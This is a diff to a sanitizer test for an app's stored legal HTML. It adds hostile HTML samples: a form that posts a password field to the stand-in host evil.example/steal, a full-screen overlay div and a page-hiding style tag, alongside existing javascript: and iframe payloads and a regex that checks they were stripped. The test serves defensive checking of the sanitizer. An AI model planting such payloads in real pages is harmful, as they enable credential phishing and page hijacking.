@@ -154,7 +154,7 @@ describe("account journeys", () => {
     await page.context().close();
   });
 
-  it("draws stored legal HTML without scripts, handlers or script links", async () => {
+  it("draws stored legal HTML without scripts, handlers, script links, forms or styling", async () => {
     const page = await openPhonePage(browser);
     await page.locator("#root").waitFor(WAIT);
     const cases = [
@@ -165,6 +165,10 @@ describe("account journeys", () => {
       '<svg><a xlink:href="javascript:window.hacked = 1"><text>Hi</text></a></svg>',
       '<iframe src="https://evil.example"></iframe><p>Hi</p>',
       '<svg><a href="mailto:help@tovra.example"><text>Hi</text></a></svg>',
+      '<form action="https://evil.example/steal" method="post"><input type="password" name="p"><button>Sign in</button></form>',
+      "<textarea>Hi</textarea><select><option>Hi</option></select>",
+      '<div style="position:fixed;inset:0;z-index:9999;background:#fff">Hi</div>',
+      "<style>body { display: none }</style><p>Hi</p>",
       '<a href="https://tovra.example/terms">Web</a><a href="mailto:help@tovra.example">Mail</a>',
     ];
     const cleaned = await inPage<string[]>(
@@ -173,8 +177,11 @@ describe("account journeys", () => {
        return ${JSON.stringify(cases)}.map((html) => sanitizeHtml(html));`,
     );
     for (const html of cleaned) {
-      expect(html).not.toMatch(/script|iframe|\son\w+=|hacked|mailto|svg/i);
+      expect(html).not.toMatch(
+        /script|iframe|\son\w+=|hacked|mailto|svg|form|input|button|textarea|select|style/i,
+      );
     }
+    expect(cleaned.at(-3)).toBe("<div>Hi</div>");
     expect(cleaned.at(-1)).toBe(
       '<a href="https://tovra.example/terms" target="_blank" rel="noopener noreferrer">Web</a><a>Mail</a>',
     );
